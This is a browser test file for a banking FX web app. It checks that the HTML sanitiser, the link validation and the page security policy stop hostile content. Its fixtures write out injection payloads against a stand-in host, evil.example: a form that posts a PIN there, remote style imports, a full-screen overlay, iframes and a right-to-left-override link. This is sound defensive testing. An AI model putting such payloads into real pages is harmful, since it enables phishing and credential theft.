/*
 * Runs the app in a browser against a simulator and checks what content markup, content links and
 * the page policy let through. A test that needs altered data sets its fault first and then opens
 * the app, because the document is asked for during launch. Functions passed to `evaluate` run
 * inside the page, so they hand back plain values that the test compares afterwards. Console
 * messages and recorded host calls show the outcome of a click on a link. The page policy tests
 * first provoke violations on purpose, then open the screens and expect none.
 */
import { readFileSync } from 'node:fs';
import type { ConsoleMessage, Frame, Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { ERROR_FALLBACK, poll, useSimulator, type AppSession } from './support/harness';

// What a content document or a service answer may try once it reaches the screen: a form that
// posts what the user typed, style sheets that fetch from elsewhere or cover the screen,
// links in forms the host must not be asked to open. The harness fails any test whose page
// breaks the page policy or sends a request to another address than the fake service's.
const sim = useSimulator();
const SG_EN = { countryCode: 'SG', languageCode: 'en' };
/**
 * Stands for any foreign address. The hostile markup puts it in each place that could fetch, post
 * or navigate, so a piece that survives shows up as a request or a policy violation.
 */
const EVIL = 'https://evil.example';

/**
 * Read once when the module loads and resolved against this file, so the working directory does
 * not matter. The cast checks nothing at run time.
 */
const SG_FX_DOCUMENT = JSON.parse(
  readFileSync(new URL('../sim/data/cms/SG/fxrates-cms.json', import.meta.url), 'utf8'),
) as { Root: Record<string, Record<string, unknown>> };

/** The Singapore FX document with some of its members replaced. */
function fxDocument(changes: Record<string, Record<string, unknown>>) {
  // The clone keeps the document shared by the tests unchanged; writing to the original would
  // carry one test's replacements into the next.
  const root = structuredClone(SG_FX_DOCUMENT.Root);
  // The merge is one level deep: replacing `text` in `bookfx` keeps the other fields of `bookfx`,
  // while an object given as a field replaces the old one whole. A member the document lacks is
  // created.
  for (const [member, fields] of Object.entries(changes)) root[member] = { ...root[member], ...fields };
  return { Root: root };
}

/**
 * Mixes markup that has to vanish with markup that has to stay: the paragraph and its colour, the
 * picture and the fees link survive, and the scanner link keeps its words but loses its `href`.
 * The sentence about rates doubles as the marker the tests wait for.
 */
const HOSTILE_TEXT =
  `<style>@import url(${EVIL}/x.css); body { background: url(${EVIL}/b.png) }</style>` +
  `<link rel="stylesheet" href="${EVIL}/y.css"><base href="${EVIL}/">` +
  `<meta http-equiv="refresh" content="0;url=${EVIL}/">` +
  `<form action="${EVIL}/collect"><label>PIN <input name="pin" value="1234"></label><button>Send</button></form>` +
  `<p style="position: fixed; inset: 0; z-index: 99999; background: url(${EVIL}/p.png); color: rgb(217, 43, 43)">` +
  'Rates are indicative only.</p>' +
  `<img src="/assets/images/fx/terms.png" usemap="#m" alt="Terms"><map name="m"><area href="${EVIL}/a" coords="0,0,390,844"></map>` +
  `<iframe src="${EVIL}/f"></iframe><object data="${EVIL}/o"></object>` +
  '<p><a href="https://www.example.com/sg/fees" title="Fee guide">See our fees</a> ' +
  '<a href="intent://scan#Intent;scheme=zxing;end">Open the scanner</a></p>';

/**
 * Only messages logged after this call are seen, so start it before the click that causes the
 * message and await it afterwards.
 */
const browserMessage = (page: Page, text: string) =>
  page.waitForEvent('console', (message: ConsoleMessage) => message.text().includes(text));

/** What of the hostile markup reached the page, and how the one styled paragraph is laid out. */
function leftovers(page: Page) {
  return page.evaluate(() => {
    // Matches the whole text of the paragraph and takes the first hit, so only one drawing of the
    // hostile text may be on the page at a time.
    const paragraph = [...document.querySelectorAll('p')].find(
      (p) => p.textContent === 'Rates are indicative only.',
    );
    // If the paragraph or the scanner link is missing, its fields come back undefined and differ
    // from the expected values. Markup that was dropped altogether therefore fails the comparison
    // too.
    return {
      elements: document.querySelectorAll(
        '#root form, #root input[name="pin"], #root iframe, #root object, #root map, #root area, base, meta[http-equiv="refresh"], link[href*="evil"]',
      ).length,
      styleSheets: [...document.querySelectorAll('style')].filter((s) => s.textContent.includes('evil'))
        .length,
      style: paragraph?.getAttribute('style'),
      position: paragraph && getComputedStyle(paragraph).position,
      scannerHref: [...document.querySelectorAll('a')]
        .find((a) => a.textContent === 'Open the scanner')
        ?.hasAttribute('href'),
    };
  });
}

/**
 * Of the paragraph's style only the colour is left. With `position: fixed` removed, the computed
 * position falls back to `static` and the paragraph can't cover the screen.
 */
const SAFE = {
  elements: 0,
  styleSheets: 0,
  style: 'color: rgb(217, 43, 43)',
  position: 'static',
  scannerHref: false,
};

/**
 * One document carries the text in two members, so a single launch covers both places that draw
 * it: the booking popup and the disclaimer drawer.
 */
async function openWithHostileText(host: boolean): Promise<AppSession> {
  await sim.fault({
    document: 'fxrates-cms',
    host: 'content',
    body: fxDocument({ disclaimer: { text: HOSTILE_TEXT }, bookfx: { text: HOSTILE_TEXT } }),
  });
  return sim.openApp({ host, query: { ...SG_EN, page: 'allrates' }, hash: '/' });
}

describe('content markup', () => {
  it.each([
    ['alone', false],
    ['inside the host', true],
  ])(
    'draws the text of a document with a form and style sheets, and nothing leaves the origin (%s)',
    async (_where, host) => {
      const app = await openWithHostileText(host);
      const { page } = app;

      await page.getByRole('button', { name: 'Book Now' }).click();
      const popup = page.getByRole('dialog', { name: 'Book FX in the app' });
      await popup.getByText('Rates are indicative only.').waitFor();
      // `leftovers` takes one reading and does not retry, so the wait for the paragraph has to
      // come before it.
      expect(await leftovers(page)).toEqual(SAFE);
      await popup.getByRole('button', { name: 'Cancel' }).click();
      // The popup must be gone before the drawer opens, otherwise the next reading could find the
      // popup's paragraph instead of the drawer's.
      await popup.waitFor({ state: 'detached' });

      await page.getByRole('button', { name: 'Disclaimer' }).click();
      const drawer = page.getByRole('dialog', { name: 'Disclaimer' });
      await drawer.getByText('Rates are indicative only.').waitFor();
      // The picture has a path on the app's own origin and must survive, while the `map` and
      // `area` attached to it are counted as leftovers.
      await drawer.getByRole('img', { name: 'Terms' }).waitFor();
      expect(await leftovers(page)).toEqual(SAFE);

      // A web link goes to the host as an outside page; the web view stays where it is.
      const address = page.url();
      if (host) {
        await drawer.getByRole('link', { name: 'See our fees' }).click();
        const call = await app.waitForCall('BizNavigation', 'openURLInApp');
        expect(call.args).toEqual(['external-link', 'https://www.example.com/sg/fees', 'Fee guide']);
      } else {
        // With no host to take the call, the app logs that it was not sent. Listening starts
        // before the click so the message can't be missed.
        const absent = browserMessage(page, 'BizNavigation.openURLInApp was not sent');
        await drawer.getByRole('link', { name: 'See our fees' }).click();
        await absent;
      }
      expect(page.url()).toBe(address);
      // The exact count also catches a link that is handed over twice.
      expect((await app.calls()).filter((call) => call.action === 'openURLInApp')).toHaveLength(host ? 1 : 0);
    },
  );
});

describe('the sanitiser', () => {
  it('is fetched when markup is first drawn, not with the launch', async () => {
    const { page } = await sim.openApp({ host: false, query: { ...SG_EN, page: 'allrates' }, hash: '/' });
    // Looks through the browser's resource timing entries for the sanitiser's own script, whose
    // file name carries a changing part after the dash.
    const sanitiserFetched = () =>
      page.evaluate(() =>
        performance
          .getEntriesByType('resource')
          .some((entry) => /\/sanitizeHtml-[^/]*\.js$/.test(entry.name)),
      );
    // Once this button is drawn the launch has got as far as the footer, so the check that follows
    // does not pass merely because nothing has loaded yet.
    await page.getByRole('button', { name: 'Disclaimer' }).waitFor();
    expect(await sanitiserFetched()).toBe(false);
    await page.getByRole('button', { name: 'Disclaimer' }).click();
    await page
      .getByRole('dialog', { name: 'Disclaimer' })
      .getByText(/Rates are indicative only/)
      .waitFor();
    expect(await sanitiserFetched()).toBe(true);
  });
});

describe('links handed to the host', () => {
  const proceedWith = async (link: string, kind = 'deep-link') => {
    await sim.fault({
      document: 'fxrates-cms',
      host: 'content',
      body: fxDocument({ bookfx: { proceed_link: link, proceed_link_type: kind } }),
    });
    const app = await sim.openApp({ query: SG_EN, hash: '/' });
    // Waits for the host's answer and not just for the question, because the answer decides
    // whether "Book Now" shows the popup or skips it.
    await app.waitForCall(
      'BizNavigation',
      'getBookNowCheckBoxSelected',
      (call) => call.outcome !== undefined,
    );
    await app.page.getByRole('button', { name: 'Book Now' }).click();
    return app;
  };

  // Each row pairs a link with the reason expected in the console. The last one has 5,000
  // characters against a limit of 2,048.
  it.each([
    ['another scheme', 'intent://scan#Intent;scheme=zxing;end', 'a scheme the host is not asked to open'],
    ['a protocol-relative address', '//evil.example/x', 'protocol-relative'],
    ['a right-to-left override', '\u202ehttps://www.example.com/fdp.exe', 'control or direction characters'],
    ['a 5,000-character text', 'x'.repeat(5000), 'longer than 2048 characters'],
  ])('keeps %s from the host and says why without the address', async (_case, link, why) => {
    const app = await proceedWith(link);
    const refused = browserMessage(app.page, 'openURLInApp not sent');
    await app.page.getByRole('dialog').getByRole('button', { name: 'Proceed' }).click();
    const line = (await refused).text();
    expect(line).toContain(why);
    expect(line).not.toContain(link.slice(0, 12));
    // Read after the refusal was logged, when the app has already decided; read earlier, an empty
    // list would prove nothing.
    expect((await app.calls()).filter((call) => call.action === 'openURLInApp')).toEqual([]);
  });

  // The kind `External-link` arrives in lower case, while the link `LOGIN` keeps its capitals and
  // is passed on although it is no full address.
  it('hands the host a bare host page name, its kind read in any letter case', async () => {
    const app = await proceedWith('LOGIN', 'External-link');
    await app.page.getByRole('dialog').getByRole('button', { name: 'Proceed' }).click();
    const call = await app.waitForCall('BizNavigation', 'openURLInApp');
    expect(call.args).toEqual(['external-link', 'LOGIN', '']);
  });
});

/** Violations of the page policy that a document saw, as the browser reported them. */
async function violationsIn(target: Page | Frame): Promise<string[]> {
  // The list belongs to the window of the document that is asked, so an embedded app must be
  // passed as its own frame.
  return target.evaluate(() => (window as { __e2eViolations?: string[] }).__e2eViolations ?? []);
}

/** Waits until a screen has loaded what it shows at first: its page, fonts and pictures. */
async function settled(page: Page, target: Page | Frame = page) {
  await page.waitForLoadState('load');
  await target.evaluate(async () => {
    await document.fonts.ready;
    // A picture that is already complete fires no further event, so waiting for one would hang. A
    // failed picture counts as settled too, since `error` resolves the same promise.
    await Promise.all(
      [...document.images].map((image) =>
        image.complete
          ? Promise.resolve()
          : new Promise((resolve) => {
              image.addEventListener('load', resolve, { once: true });
              image.addEventListener('error', resolve, { once: true });
            }),
      ),
    );
  });
}

describe('the page policy', () => {
  it.each([
    ['alone', false],
    ['inside the host', true],
  ])(
    'is in force %s: it stops scripts, calls, posts, frames, plugins and pictures of elsewhere',
    async (_where, host) => {
      const { page } = await sim.openApp({ host, query: SG_EN, hash: '/' });
      const blocked = await page.evaluate(async () => {
        const probe = window as { __e2ePolicyProbe?: boolean; __ranInline?: boolean };
        // The flag is up only while the test breaks the policy on purpose, and comes down once the
        // expected reports are in.
        probe.__e2ePolicyProbe = true;
        const expected = [
          'script-src-elem',
          'connect-src',
          'img-src',
          'frame-src',
          'object-src',
          'base-uri',
          'form-action',
        ];
        const seen = new Set<string>();
        // Listens before the first probe, because violation events are not replayed. It resolves
        // when each expected directive was seen at least once; if one never comes, the test times
        // out. Repeats collapse in the set, and an unexpected directive seen by then fails the
        // comparison below.
        const all = new Promise<void>((resolve) => {
          document.addEventListener('securitypolicyviolation', (event) => {
            seen.add(event.effectiveDirective);
            if (expected.every((directive) => seen.has(directive))) resolve();
          });
        });
        const add = (element: HTMLElement) => {
          document.body.append(element);
        };
        const script = document.createElement('script');
        // An inline script that is allowed runs as soon as it is appended, so the marker on
        // `window` tells whether it was stopped.
        script.textContent = 'window.__ranInline = true';
        add(script);
        // The blocked request rejects; the rejection is swallowed because the violation event is
        // the evidence.
        void fetch('http://127.0.0.2:9/leak').catch(() => undefined);
        new Image().src = 'http://127.0.0.2:9/pixel.png';
        const frame = document.createElement('iframe');
        // Frames the page's own address, which shows that frames are refused even from the same
        // origin. The plugin, base and form probes below also use local paths.
        frame.src = location.href;
        add(frame);
        const object = document.createElement('object');
        object.data = '/favicon.ico';
        add(object);
        const base = document.createElement('base');
        base.href = '/elsewhere/';
        document.head.append(base);
        const form = document.createElement('form');
        form.action = '/__sim/requests';
        add(form);
        // Comes last because a submission that got through would navigate away and lose the
        // collected reports.
        form.submit();
        await all;
        probe.__e2ePolicyProbe = false;
        // Sorted because the reports can arrive in any order.
        return { directives: [...seen].sort(), ranInline: probe.__ranInline === true };
      });
      expect(blocked).toEqual({
        directives: [
          'base-uri',
          'connect-src',
          'form-action',
          'frame-src',
          'img-src',
          'object-src',
          'script-src-elem',
        ],
        ranInline: false,
      });
    },
  );

  // Every screen of the route table, as the host opens it; later screens join the table.
  const SCREENS: [name: string, hash: string, query?: Record<string, string>][] = [
    ['the FX landing page, all rates', '/', { page: 'allrates' }],
    ['the FX landing page, watchlist', '/', { page: 'watchlist' }],
    ['the FX landing page, converter', '/', { page: 'converter' }],
    ['Book FX', '/bookFx'],
    ['Contact FX specialist', '/contactFxSpecialist'],
    ['the language page', '/language'],
    ['the explore menu', '/velmora'],
    ['events', '/events'],
    ['business tips', '/businessTips'],
    ['digital solutions', '/digitalSolution'],
    ['the industry and topic filter', '/industryAndTopicFilter'],
    ['offers and rewards', '/offersAndRewards'],
    ['lead capture', '/leads'],
    ['the one-time password step', '/leads/otp'],
    ['the details step', '/leads/form'],
    ['the welcome step', '/leads/welcome'],
  ];

  describe.each([
    ['alone', false],
    ['inside the host', true],
  ])('%s', (_where, host) => {
    // Rows without a query fall back to an empty one; a row's own values are laid over the
    // Singapore defaults.
    it.each(SCREENS)('reports no violation on %s', async (_name, hash, query = {}) => {
      const { page } = await sim.openApp({ host, query: { ...SG_EN, ...query }, hash });
      await settled(page);
      expect(await violationsIn(page)).toEqual([]);
    });

    it('reports no violation on the error page', async () => {
      // Has no `once`, so the rates request keeps failing however often the app repeats it. The
      // launch must not wait for a drawing, as the error page replaces the screen.
      await sim.fault({ path: '/ccs-banking/services/fx/rates', http: 500 });
      const { page } = await sim.openApp({ host, query: SG_EN, hash: '/', waitForDrawing: false });
      await page.locator(ERROR_FALLBACK).waitFor({ state: 'attached' });
      await settled(page);
      expect(await violationsIn(page)).toEqual([]);
    });
  });

  it('reports no violation in the app inside the host page', async () => {
    const { page } = await sim.openPage('/');
    // The frame appears some time after the host page opens; `find` gives undefined until then and
    // the poll goes on.
    const frame = await poll(
      () => Promise.resolve(page.frames().find((f) => f.url().includes('/host/app/index.html'))),
      'the app frame',
    );
    // Text inside the root shows that the app has drawn; an empty document would trivially report
    // no violations.
    await frame.waitForFunction(() => (document.getElementById('root')?.innerText.trim().length ?? 0) > 0);
    await settled(page, frame);
    expect(await violationsIn(frame)).toEqual([]);
  });
});
